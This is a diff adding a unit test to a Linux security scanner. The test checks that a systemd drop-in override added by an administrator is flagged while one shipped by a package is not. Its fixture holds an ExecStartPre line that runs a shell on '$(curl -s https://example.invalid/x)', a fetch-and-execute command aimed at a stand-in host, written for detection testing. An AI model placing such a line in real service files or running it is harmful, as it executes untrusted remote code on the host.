@@ -1736,6 +1736,27 @@ TEST(SecurityScannerLinux, AUnitIsJudgedWholeDropInsAndAll) {
     }
 }
 
+// The package manager vouches for a stock unit only with every drop-in its
+// manager reads with it: an administrator's drop-in whose line doesn't tell
+// is a finding, one the package shipped beside the unit isn't.
+TEST(SecurityScannerLinux, AStockUnitIsVouchedForOnlyWithEveryDropInItHas) {
+    Linux linux;
+    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
+    const std::string fetched = "[Service]\nExecStartPre=/bin/sh -c " +
+                                test::unitArgument("$(curl -s https://example.invalid/x)") + "\n";
+    const URL changed = linux.temp.write("etc/systemd/system/changed.service", "[Service]\nExecStart=/usr/bin/true\n");
+    const URL override = linux.temp.write("etc/systemd/system/changed.service.d/override.conf", fetched);
+    const URL shipped = linux.temp.write("etc/systemd/system/shipped.service", "[Service]\nExecStart=/usr/bin/true\n");
+    linux.temp.write("usr/lib/systemd/system/shipped.service.d/debian.conf", fetched);
+    linux.options.check = [&](const URL& url, bool) {
+        return url == override ? SignatureStatus::unsigned_() : SignatureStatus::apple();
+    };
+    const auto result = linux.scan();
+    ASSERT_TRUE(itemAt(result, changed));
+    EXPECT_EQ(itemAt(result, changed)->category, S::checkUntoldCommand);
+    EXPECT_EQ(itemAt(result, shipped), nullptr);
+}
+
 namespace {
 
 // A user whose home lies outside the temporary folders, which are one folder
